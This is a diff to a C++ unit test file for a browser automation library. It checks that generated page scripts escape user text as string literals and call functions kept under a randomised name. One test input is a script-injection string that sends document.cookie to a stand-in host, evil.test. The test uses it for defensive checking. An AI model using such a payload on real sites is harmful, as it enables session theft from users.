@@ -1,6 +1,8 @@
 #include <gtest/gtest.h>
 
+#include <regex>
 #include <string>
+#include <vector>
 
 #include "browser/page_scripts.h"
 #include "browser/script_literal.h"
@@ -18,14 +20,29 @@ TEST(ScriptStringLiteral, EscapesEverythingThatCouldEndOrBendTheLiteral) {
   EXPECT_EQ(ScriptStringLiteral(std::string("a\0b", 3)), "\"a\\u0000b\"");
 }
 
+std::vector<std::string> CallScripts(const std::string& text) {
+  return {SetValueScript("https://pazar.example/login.php", "password", text),
+          PressScript("https://pazar.example/urun.php", "form_place_bid", {text, text + "/", text + "#"}),
+          FormActionScript(text, "user_login_form"),
+          SubmitFormScript("https://pazar.example/login.php", "user_login_form", text),
+          PageTextScript(text, "form_place_bid")};
+}
+
 TEST(PageScripts, PassTextsOnlyAsLiterals) {
   const std::string hostile = "\"); location = 'http://evil.test/?' + document.cookie; (\"";
-  for (const std::string& script :
-       {SetValueScript("https://pazar.example/login.php", "password", hostile),
-        PressScript("https://pazar.example/urun.php", "form_place_bid", {hostile, hostile + "/", hostile + "#"}),
-        PageTextScript(hostile, "form_place_bid")}) {
-    EXPECT_NE(script.find(ScriptStringLiteral(hostile)), std::string::npos);
-    EXPECT_EQ(script.find(hostile), std::string::npos);
+  for (const std::string& script : CallScripts(hostile)) {
+    EXPECT_NE(script.find(ScriptStringLiteral(hostile)), std::string::npos) << script;
+    EXPECT_EQ(script.find(hostile), std::string::npos) << script;
+  }
+}
+
+// The start script keeps its functions under a name of 128 random bits, and every
+// call reads them from there.
+TEST(PageScripts, CallTheFunctionsTheStartScriptKeeps) {
+  std::smatch name;
+  ASSERT_TRUE(std::regex_search(DocumentStartScript(), name, std::regex("\"velmora[0-9a-f]{32}\"")));
+  for (const std::string& script : CallScripts("https://pazar.example/")) {
+    EXPECT_NE(script.find("window[" + name.str() + "]"), std::string::npos) << script;
   }
 }
 
